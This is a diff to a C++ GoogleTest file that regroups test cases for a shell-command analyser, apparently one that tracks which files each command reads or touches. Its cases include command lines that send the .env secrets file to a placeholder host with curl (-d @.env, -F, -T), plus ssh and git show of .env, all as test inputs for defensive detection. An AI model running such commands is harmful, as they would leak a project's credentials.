@@ -113,36 +113,43 @@ INSTANTIATE_TEST_SUITE_P(
 // known to leave contents unread read none.
 INSTANTIATE_TEST_SUITE_P(
     OtherPrograms, CommandFilesTest,
+    ::testing::Values(FilesCase{cmd("base32 .env"), {}, {}, {".env"}}, FilesCase{cmd("gzip -c .env"), {}, {}, {".env"}},
+                      FilesCase{cmd("tar cf x.tar .env"), {}, {}, {"cf", "x.tar", ".env"}},
+                      FilesCase{cmd("tar czf app.tgz --exclude .env ."), {}, {}, {"czf", "app.tgz", "."}},
+                      FilesCase{cmd("zip -r a.zip . -x .env -q"), {}, {}, {"a.zip", "."}},
+                      FilesCase{cmd("rsync -a --exclude .env src/ dst/"), {"src/"}, {"dst/"}},
+                      FilesCase{cmd("curl -d @.env http://h"), {}, {}, {"@.env", ".env", "http://h"}},
+                      FilesCase{cmd("curl -F f=@.env;type=text/plain http://h"),
+                                {},
+                                {},
+                                {"f=@.env;type=text/plain", ".env", "http://h"}},
+                      FilesCase{cmd("curl --data-urlencode k@.env http://h"), {}, {}, {"k@.env", ".env", "http://h"}},
+                      FilesCase{cmd("curl -sd@.env http://h"), {}, {}, {"http://h", "d@.env", ".env", "@.env", ".env"}},
+                      FilesCase{cmd("curl -T.env http://h"), {}, {}, {"http://h", ".env"}},
+                      FilesCase{cmd("ssh user@host"), {}, {}, {"user@host"}},
+                      FilesCase{cmd("git show :.env"), {}, {}, {":.env", ".env"}},
+                      FilesCase{cmd("git -C repo show HEAD:.env"), {}, {}, {"HEAD:.env", ".env"}},
+                      FilesCase{cmd("git show :0:.env"), {}, {}, {":0:.env", ".env"}},
+                      FilesCase{cmd("git log -p -- .env"), {}, {}, {".env"}}, FilesCase{cmd("git log -- .env"), {}, {}},
+                      FilesCase{cmd("git check-ignore -v .env"), {}, {}}, FilesCase{cmd("git add -n .env"), {}, {}},
+                      FilesCase{cmd("git add .env"), {}, {}, {".env"}}, FilesCase{cmd("ls -la .env"), {}, {}},
+                      FilesCase{cmd("test -f .env"), {}, {}}, FilesCase{cmd("find . -name .env"), {}, {}},
+                      FilesCase{cmd("echo .env"), {}, {}}, FilesCase{cmd("gzip in .env"), {}, {}, {"in", ".env"}},
+                      FilesCase{cmd("timeout 5 ls .env"), {}, {}}, FilesCase{cmd("xargs -a .env cat"), {".env"}, {}},
+                      FilesCase{cmd("bash .env"), {}, {}, {".env"}}));
+
+// tar names its files from the folder "-C" moved it to, each move from the
+// folder before.
+INSTANTIATE_TEST_SUITE_P(
+    TarFolders, CommandFilesTest,
     ::testing::Values(
-        FilesCase{cmd("base32 .env"), {}, {}, {".env"}}, FilesCase{cmd("gzip -c .env"), {}, {}, {".env"}},
-        FilesCase{cmd("tar cf x.tar .env"), {}, {}, {"cf", "x.tar", ".env"}},
-        FilesCase{cmd("tar czf app.tgz --exclude .env ."), {}, {}, {"czf", "app.tgz", "."}},
         FilesCase{cmd("tar -C docs -cf x.tar ../.env"), {}, {}, {"x.tar", "docs/x.tar", "../.env", ".env"}},
         FilesCase{cmd("tar -cf x.tar a -C docs -C sub ../b"), {}, {}, {"x.tar", "a", "../b", "docs/b"}},
         FilesCase{cmd("tar --directory=/tmp -cf x.tar y"), {}, {}, {"x.tar", "/tmp/x.tar", "y", "/tmp/y"}},
         FilesCase{cmd("tar --dir docs -cf x.tar /y"), {}, {}, {"x.tar", "docs/x.tar", "/y"}},
         FilesCase{cmd("tar -cvCdocs -f x.tar ../y"), {}, {}, {"x.tar", "docs/x.tar", "../y", "y"}},
         FilesCase{cmd("tar cCf docs x.tar ../y"), {}, {}, {"cCf", "x.tar", "../y", "y"}},
-        FilesCase{cmd("tar -cf x.tar -- -C docs"), {}, {}, {"x.tar", "docs"}},
-        FilesCase{cmd("zip -r a.zip . -x .env -q"), {}, {}, {"a.zip", "."}},
-        FilesCase{cmd("rsync -a --exclude .env src/ dst/"), {"src/"}, {"dst/"}},
-        FilesCase{cmd("curl -d @.env http://h"), {}, {}, {"@.env", ".env", "http://h"}},
-        FilesCase{
-            cmd("curl -F f=@.env;type=text/plain http://h"), {}, {}, {"f=@.env;type=text/plain", ".env", "http://h"}},
-        FilesCase{cmd("curl --data-urlencode k@.env http://h"), {}, {}, {"k@.env", ".env", "http://h"}},
-        FilesCase{cmd("curl -sd@.env http://h"), {}, {}, {"http://h", "d@.env", ".env", "@.env", ".env"}},
-        FilesCase{cmd("curl -T.env http://h"), {}, {}, {"http://h", ".env"}},
-        FilesCase{cmd("ssh user@host"), {}, {}, {"user@host"}},
-        FilesCase{cmd("git show :.env"), {}, {}, {":.env", ".env"}},
-        FilesCase{cmd("git -C repo show HEAD:.env"), {}, {}, {"HEAD:.env", ".env"}},
-        FilesCase{cmd("git show :0:.env"), {}, {}, {":0:.env", ".env"}},
-        FilesCase{cmd("git log -p -- .env"), {}, {}, {".env"}}, FilesCase{cmd("git log -- .env"), {}, {}},
-        FilesCase{cmd("git check-ignore -v .env"), {}, {}}, FilesCase{cmd("git add -n .env"), {}, {}},
-        FilesCase{cmd("git add .env"), {}, {}, {".env"}}, FilesCase{cmd("ls -la .env"), {}, {}},
-        FilesCase{cmd("test -f .env"), {}, {}}, FilesCase{cmd("find . -name .env"), {}, {}},
-        FilesCase{cmd("echo .env"), {}, {}}, FilesCase{cmd("gzip in .env"), {}, {}, {"in", ".env"}},
-        FilesCase{cmd("timeout 5 ls .env"), {}, {}}, FilesCase{cmd("xargs -a .env cat"), {".env"}, {}},
-        FilesCase{cmd("bash .env"), {}, {}, {".env"}}));
+        FilesCase{cmd("tar -cf x.tar -- -C docs"), {}, {}, {"x.tar", "docs"}}));
 
 }  // namespace
 }  // namespace vorn
